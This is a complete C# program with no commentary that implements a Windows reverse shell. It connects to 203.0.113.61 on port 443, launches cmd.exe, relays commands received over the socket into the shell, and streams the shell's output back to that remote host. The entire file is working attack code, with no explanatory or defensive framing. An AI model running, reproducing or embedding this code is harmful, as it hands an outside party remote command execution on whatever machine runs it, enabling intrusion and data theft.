using System.Diagnostics;
using System.IO;
using System.Net.Sockets;

class R
{
    static void Main()
    {
        using (TcpClient client = new TcpClient("203.0.113.61", 443))
        using (Stream stream = client.GetStream())
        using (StreamReader rdr = new StreamReader(stream))
        {
            var w = new StreamWriter(stream) { AutoFlush = true };
            var p = new Process();
            p.StartInfo.FileName = "cmd.exe";
            p.StartInfo.RedirectStandardInput = true;
            p.StartInfo.RedirectStandardOutput = true;
            p.StartInfo.UseShellExecute = false;
            p.OutputDataReceived += (s, e) => w.WriteLine(e.Data);
            p.Start();
            p.BeginOutputReadLine();
            while (true) p.StandardInput.WriteLine(rdr.ReadLine());
        }
    }
}
